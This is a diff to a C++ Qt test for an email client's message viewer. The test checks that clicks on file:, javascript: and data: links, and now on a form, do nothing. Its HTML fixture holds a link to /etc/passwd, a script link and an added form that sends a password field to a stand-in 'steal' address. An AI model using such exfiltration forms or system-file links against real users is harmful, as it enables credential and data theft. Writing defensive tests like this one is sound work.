@@ -432,7 +432,8 @@ void TestMainWindow::keys_clickTheirButtonsAndAreNamed()
 }
 
 // A click on a link of a shown message: web addresses go to the desktop's browser (also a link for a new
-// window), a mailto: link opens our composer on it, and file:, javascript: and other links do nothing.
+// window), a mailto: link opens our composer on it, and file:, javascript: and other links and forms do
+// nothing.
 void TestMainWindow::links_onlyWebAndMailtoDoAnything()
 {
     const QString body =
@@ -441,7 +442,11 @@ void TestMainWindow::links_onlyWebAndMailtoDoAnything()
                        "<a id=\"mail\" href=\"mailto:ann@example.com?subject=Hello\">mail</a>"
                        "<a id=\"file\" href=\"file:///etc/passwd\">file</a>"
                        "<a id=\"script\" href=\"javascript:document.title='pwned'\">script</a>"
-                       "<a id=\"data\" href=\"data:text/html,<p id=replaced>x</p>\">data</a>");
+                       "<a id=\"data\" href=\"data:text/html,<p id=replaced>x</p>\">data</a>"
+                       // A form sent to a new window is still a form sent.
+                       "<form target=\"_blank\" action=\"http://example.net/steal\" method=\"get\">"
+                       "<input name=\"pw\" value=\"secret\"><input type=\"submit\" id=\"send\" "
+                       "value=\"Send\"></form>");
     Window win([&](Tdm& dm) {
         addMessage(dm.Inbox, QStringLiteral("ann@example.com"), QStringLiteral("links"));
         dm.Inbox->edit();
@@ -471,7 +476,7 @@ void TestMainWindow::links_onlyWebAndMailtoDoAnything()
     win.click(0, 0);
     HtmlView* view = win.w->preview->wbMain;
     QTRY_VERIFY(view->evaluate(QStringLiteral("!!document.getElementById('web')")).toBool());
-    for (const char* id : {"file", "script", "data", "web", "blank", "mail"}) {
+    for (const char* id : {"file", "script", "data", "send", "web", "blank", "mail"}) {
         // The user's click, on the middle of the link.
         const QPointF at =
             QPointF(view->evaluate(QStringLiteral("(function(r){return r.left + r.width / 2})"
